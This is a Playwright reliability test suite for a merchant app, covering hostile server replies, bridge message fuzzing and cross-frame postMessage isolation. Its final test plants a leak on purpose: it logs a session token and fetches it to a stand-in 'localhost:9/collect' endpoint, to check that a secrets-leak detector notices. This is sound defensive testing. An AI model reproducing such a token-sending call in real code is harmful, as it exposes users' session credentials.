import assert from 'node:assert/strict';
import { test } from 'node:test';
import type { Frame, Page } from 'playwright-core';

import { UNREADABLE_PAYLOAD, UNREADABLE_REPLY } from '@/api/service/interceptor/FailureKind';
import {
  hostileReply,
  HOSTILE_KINDS,
  REPLY_TARGETS,
  seededRandom,
  suiteSeeds,
  type HostileKind,
  type HostileReply,
} from '../../devserver/testing/hostileReplies';
import {
  appUrl,
  control,
  eventually,
  newPhonePage,
  seedPreferences,
  setUpJourneyBrowser,
  webappUrl,
} from '../support';
import { secretLeaks } from '../support/secrets';
import { invalidMessage } from './bridgeFuzz';
import {
  loginRecord,
  openApp,
  passwordLogin,
  RouteWatch,
  visibleTestId,
  visibleText,
  type AppPage,
} from './sessionSteps';

// The app against a server that answers badly and a page that posts garbage. Every case names its
// seed; replay one with HOSTILE_SEED=<seed> npx tsx e2e/run.ts reliability.

const journey = setUpJourneyBrowser();

/** Longest a hostile reply may hold the page's main thread: far above a sound reply, far below a hang. */
const LONGEST_TASK_MS = 1_000;

/** Counts the toasts and the longest main-thread task of every page of the context. */
async function watchPage(page: Page): Promise<void> {
  // An init script runs in every new document ahead of the document's own scripts, so the counters
  // begin afresh after a full page load.
  await page.addInitScript(() => {
    const seen = { toasts: [] as string[], longestTaskMs: 0 };
    // Kept on the window because the later evaluate calls share nothing with this closure except
    // the page's globals.
    (window as unknown as { __reliability: typeof seen }).__reliability = seen;
    let shown: Element | null = null;
    let text: string | null = null;
    new MutationObserver(() => {
      const toast = document.querySelector('[data-testid="overlay-toast"]');
      const now = toast?.textContent?.trim() ?? null;
      // A toast counts when its element is new or its text has changed since the last look. Other
      // mutations while it stays up add nothing, and a text A that turns into B within the same
      // element gives [A, B].
      if (toast && (toast !== shown || now !== text)) seen.toasts.push(now ?? '');
      // Remembering null once the toast has gone lets the same text count again when it is shown
      // later.
      [shown, text] = [toast, now];
    }).observe(document, { subtree: true, childList: true, characterData: true });
    // The browser reports tasks of 50 ms and more as long tasks, so a value of 0 means that none
    // reached that length. Buffered entries cover the time before the observer was registered.
    new PerformanceObserver((list) => {
      for (const entry of list.getEntries())
        seen.longestTaskMs = Math.max(seen.longestTaskMs, entry.duration);
    }).observe({ type: 'longtask', buffered: true });
  });
}

/**
 * Must match the object that watchPage puts on the window; the casts hide any difference from the
 * compiler.
 */
interface Watched {
  toasts: string[];
  longestTaskMs: number;
}

/**
 * The result is serialised on its way out of the page, so callers hold a snapshot that does not
 * change as further toasts appear.
 */
const watched = (page: Page) =>
  page.evaluate(() => (window as unknown as { __reliability: Watched }).__reliability);
/** Starts counting afresh: the app's own start-up is not what is measured. */
const restartWatch = (page: Page) =>
  page.evaluate(() => {
    const seen = (window as unknown as { __reliability: Watched }).__reliability;
    // Emptied in place, because the observers hold on to this very object; a new one would leave
    // them writing to the old.
    seen.toasts.length = 0;
    seen.longestTaskMs = 0;
  });

/**
 * The text depends on how far the reply can be read. A message from the server wins; a body that
 * fails as a whole gives the unreadable-reply text; a readable body with bad contents gives the
 * payload text. Without a server message, 'truncated' therefore expects UNREADABLE_REPLY and
 * 'deep' expects UNREADABLE_PAYLOAD.
 */
function expectedToast(reply: HostileReply): string {
  if (reply.serverMessage !== undefined) return reply.serverMessage;
  const unreadableBody: HostileKind[] = ['html', 'truncated', 'notAnObject', 'successNotBoolean'];
  return unreadableBody.includes(reply.kind) ? UNREADABLE_REPLY.message : UNREADABLE_PAYLOAD.message;
}

/**
 * Good for one request to the path, so it is armed again before each action that should meet a bad
 * reply.
 */
const setHostile = (path: string, reply: HostileReply) =>
  control.setFault({ kind: 'raw', path, times: 1, body: reply.body, contentType: reply.contentType });

async function openWatched(preferences: Parameters<typeof seedPreferences>[1]): Promise<AppPage> {
  const page = await journey.newPage();
  // The watch must be in place before the app's first script runs.
  await watchPage(page);
  await seedPreferences(page, preferences);
  const routes = new RouteWatch(page);
  await page.goto(appUrl());
  return { page, routes };
}

/** Waits until the toasts have settled; the overlay's item lasts 2 seconds. */
async function settledToasts(page: Page, count: number): Promise<Watched> {
  // Polls for up to 10 seconds, then waits a little longer so that a surplus toast also lands in
  // the result. Running out of time raises no error here; the exact comparison in the caller
  // reports the missing toast.
  const deadline = Date.now() + 10_000;
  while ((await watched(page)).toasts.length < count && Date.now() < deadline) await page.waitForTimeout(100);
  await page.waitForTimeout(300);
  return watched(page);
}

for (const seed of suiteSeeds(1)) {
  for (const kind of HOSTILE_KINDS) {
    test(`start-up check, ${kind}, seed ${seed}: the user leaves the splash for the login page`, async (t) => {
      const reply = hostileReply(kind, REPLY_TARGETS.userInfo, seededRandom(seed));
      const { token } = (await loginRecord('admin')) as { token: string };
      await setHostile('/api/login/v1/userInfo', reply);
      const app = await openWatched({ agreePrivacy: true, token });
      await visibleText(app.page, '为商家提供一站式数智化增值服务').waitFor({ timeout: 30_000 });
      await restartWatch(app.page);
      await visibleTestId(app.page, 'login.account').waitFor({ timeout: 15_000 });
      const seen = await settledToasts(app.page, 1);
      assert.deepEqual(seen.toasts, [expectedToast(reply)], `seed ${seed}`);
      t.diagnostic(`longest main-thread task ${Math.round(seen.longestTaskMs)} ms`);
      assert.ok(seen.longestTaskMs < LONGEST_TASK_MS, `seed ${seed}: a task of ${seen.longestTaskMs} ms`);
    });
  }

  test(`login, large, deep and wrong replies, seed ${seed}: one toast each, still signed out`, async (t) => {
    const app = await openWatched({ agreePrivacy: true });
    const { page } = app;
    await visibleTestId(page, 'login.account').waitFor({ timeout: 30_000 });
    const kinds: HostileKind[] = ['hugeText', 'hugeList', 'deep', 'wrongFieldKind', 'truncated'];
    for (const [i, kind] of kinds.entries()) {
      const reply = hostileReply(kind, REPLY_TARGETS.login, seededRandom(seed + i));
      await setHostile('/api/login/v1/login', reply);
      await restartWatch(page);
      if (i === 0) await passwordLogin(page, 'admin', '123456');
      else await visibleTestId(page, 'login.submit').click();
      const seen = await settledToasts(page, 1);
      assert.deepEqual(seen.toasts, [expectedToast(reply)], `${kind}, seed ${seed + i}`);
      t.diagnostic(`${kind}: longest main-thread task ${Math.round(seen.longestTaskMs)} ms`);
      assert.ok(seen.longestTaskMs < LONGEST_TASK_MS, `${kind}, seed ${seed + i}: ${seen.longestTaskMs} ms`);
      await visibleTestId(page, 'overlay-toast').waitFor({ state: 'detached', timeout: 5_000 });
      await eventually.equal(
        () => visibleTestId(page, 'login.account').count(),
        1,
        `${kind}: still on the login page`,
      );
    }
    await eventually.equal(() => page.evaluate(() => localStorage.getItem('prefs.token')), null);
  });

  for (const kind of ['hugeListField', 'deep'] as const) {
    test(`paged list, ${kind}, seed ${seed}: the error view, one toast, no long freeze`, async (t) => {
      const reply = hostileReply(kind, REPLY_TARGETS.merchantPage, seededRandom(seed));
      const { token } = (await loginRecord('newuser')) as { token: string };
      await setHostile('/api/merchant/info/v1/page', reply);
      const app = await openWatched({ agreePrivacy: true, token });
      await visibleText(app.page, '为商家提供一站式数智化增值服务').waitFor({ timeout: 30_000 });
      await restartWatch(app.page);
      await visibleTestId(app.page, 'status.message').waitFor({ timeout: 15_000 });
      const seen = await settledToasts(app.page, 1);
      assert.deepEqual(seen.toasts, [expectedToast(reply)], `seed ${seed}`);
      t.diagnostic(`longest main-thread task ${Math.round(seen.longestTaskMs)} ms`);
      assert.ok(seen.longestTaskMs < LONGEST_TASK_MS, `seed ${seed}: a task of ${seen.longestTaskMs} ms`);
      await eventually.equal(() => app.page.getByTestId('merchant.row').count(), 0);
    });
  }
}

/** Signed in as admin, a web module open whose page answers go to a list the test reads. */
async function moduleFrame(): Promise<{ app: AppPage; frame: Frame }> {
  const { token } = (await loginRecord('admin')) as { token: string };
  const app = await openApp(journey.browser, { agreePrivacy: true, token });
  // The page comes from openApp and not from journey.newPage, so it has to be registered by hand
  // for the check that follows each test.
  journey.track(app.page);
  await visibleTestId(app.page, 'home.menu').first().click({ timeout: 30_000 });
  await app.routes.waitFor('/webView');
  // Turns the iframe element into a frame object, so that the evaluate calls below run inside the
  // module's own document.
  const frame = await (
    await visibleTestId(app.page, 'web.frame').elementHandle({ timeout: 10_000 })
  )?.contentFrame();
  assert.ok(frame, 'the container shows a frame');
  // The module must report its channel as connected before its callback is replaced and messages
  // are posted through it.
  await frame.locator('#channel-state', { hasText: '已连接应用通道' }).waitFor({ timeout: 10_000 });
  await frame.evaluate(() => {
    const answers: string[] = [];
    (window as unknown as { __answers: string[] }).__answers = answers;
    // Answers of the app arrive as JSON text through this global function. Overwriting it records
    // them, and the module's own handler no longer sees them.
    (window as unknown as { nativeCallWeb: (json: string) => void }).nativeCallWeb = (json) =>
      answers.push(json);
  });
  return { app, frame };
}

/**
 * Values stored by web modules share localStorage with the app's own and differ by the
 * 'prefs.web.' prefix. Leaving those out gives a picture that a module's messages must not alter.
 */
const appPreferences = (page: Page) =>
  page.evaluate(() =>
    Object.fromEntries(
      Object.keys(localStorage)
        .filter((key) => key.startsWith('prefs.') && !key.startsWith('prefs.web.'))
        .map((key) => [key, localStorage.getItem(key)]),
    ),
  );

const FUZZ_MESSAGES = 3_000;
/**
 * With 3,000 messages this makes 60 probes, at 0, 50 and so on up to 2950, and leaves 2,940 bad
 * messages between them.
 */
const PROBE_EVERY = 50;

for (const seed of suiteSeeds(1)) {
  test(`bridge fuzz, seed ${seed}: ${FUZZ_MESSAGES} bad messages change and answer nothing; probes are answered`, async () => {
    const { app, frame } = await moduleFrame();
    const before = await appPreferences(app.page);
    const random = seededRandom(seed);
    const texts: string[] = [];
    const probes: string[] = [];
    for (let i = 0; i < FUZZ_MESSAGES; i++) {
      if (i % PROBE_EVERY === 0) {
        const key = `probe-${i}`;
        probes.push(JSON.stringify({ msgType: 'setStorage', data: { key, value: '' } }));
        texts.push(JSON.stringify({ msgType: 'getStorage', data: { key } }));
      } else {
        texts.push(invalidMessage(random));
      }
    }
    // In batches, as a page would post them, so no single call carries everything at once.
    for (let at = 0; at < texts.length; at += 250) {
      await frame.evaluate(
        (batch) => {
          const channel = (window as unknown as { kovaluApp: { postMessage(text: string): void } }).kovaluApp;
          for (const text of batch) channel.postMessage(text);
        },
        texts.slice(at, at + 250),
      );
    }
    const answers = () =>
      frame.evaluate(() => (window as unknown as { __answers: string[] }).__answers.slice());
    const deadline = Date.now() + 20_000;
    while ((await answers()).length < probes.length && Date.now() < deadline)
      await app.page.waitForTimeout(200);
    await app.page.waitForTimeout(1_000);
    assert.deepEqual((await answers()).sort(), probes.sort(), `seed ${seed}: only the probes are answered`);
    await eventually.deepEqual(
      () => appPreferences(app.page),
      before,
      `seed ${seed}: the app's own keys are untouched`,
    );
    await eventually.equal(
      () => visibleTestId(app.page, 'web.frame').count(),
      1,
      `seed ${seed}: the page stays`,
    );
  });
}

test('messages from nested, sandboxed, pop-up and navigated-away frames start nothing', async () => {
  const { app, frame } = await moduleFrame();
  const put = (key: string) =>
    JSON.stringify({
      channel: 'kovaluApp',
      message: JSON.stringify({ msgType: 'putStorage', data: { key, value: 'x' } }),
    });
  const pageKeys = () =>
    app.page.evaluate(() =>
      Object.keys(localStorage)
        .filter((key) => key.startsWith('prefs.web.'))
        .sort(),
    );

  // The page itself is heard through its channel, so the check below can see a write.
  const throughChannel = (text: string) =>
    (window as unknown as { kovaluApp: { postMessage(message: string): void } }).kovaluApp.postMessage(
      (JSON.parse(text) as { message: string }).message,
    );
  await frame.evaluate(throughChannel, put('own'));
  await frame.evaluate(
    ({ nested, sandboxed, popup }) => {
      const post = (text: string) => `<script>top.postMessage(${text}, '*')<\/script>`;
      const inner = document.createElement('iframe');
      inner.srcdoc = post(nested);
      document.body.appendChild(inner);
      const boxed = document.createElement('iframe');
      boxed.setAttribute('sandbox', 'allow-scripts');
      boxed.srcdoc = post(sandboxed);
      document.body.appendChild(boxed);
      const opened = window.open('about:blank');
      const script = opened?.document.createElement('script');
      if (opened && script) {
        script.textContent = `opener.top.postMessage(${popup}, '*')`;
        opened.document.body.appendChild(script);
      }
    },
    { nested: put('nested'), sandboxed: put('sandboxed'), popup: put('popup') },
  );
  // The frame leaves for another origin (the same server under another name) and posts from
  // there, on the window and through its own channel.
  await frame.goto(webappUrl().replace('localhost', '127.0.0.1'));
  await frame.evaluate((text) => window.parent.postMessage(JSON.parse(text), '*'), put('navigated'));
  await frame.evaluate(throughChannel, put('navigatedChannel'));
  await app.page.waitForTimeout(1_000);
  await eventually.deepEqual(() => pageKeys(), ['prefs.web.own']);
  for (const popup of app.page.context().pages().slice(1)) await popup.close();
});

test('the shared secrets check finds a token in the console and one sent to another origin', async () => {
  const { token } = (await loginRecord('admin')) as { token: string };
  // Not tracked: the leaks below are planted, and the check after each test must not see them.
  const page = await newPhonePage(journey.browser);
  await page.goto('about:blank');
  await page.evaluate(
    async ({ token, target }) => {
      // eslint-disable-next-line no-restricted-syntax -- the leak the check must find
      console.log(`session ${token}`);
      // Nothing has to answer at the target: the attempt itself is what the check should notice,
      // and the catch keeps a failed fetch from failing the evaluation.
      await fetch(`${target}?t=${token}`).catch(() => undefined);
    },
    { token, target: 'http://localhost:9/collect' },
  );
  // Console and request events reach the test process asynchronously, so they get a moment before
  // the check reads them.
  await page.waitForTimeout(200);
  // The expected entries hold neither the token nor the query string, so reporting a leak does not
  // repeat the secret.
  assert.deepEqual(secretLeaks(page, await control.secrets()), [
    'console: a session token',
    'a session token sent to http://localhost:9/collect',
  ]);
  await page.context().close();
});
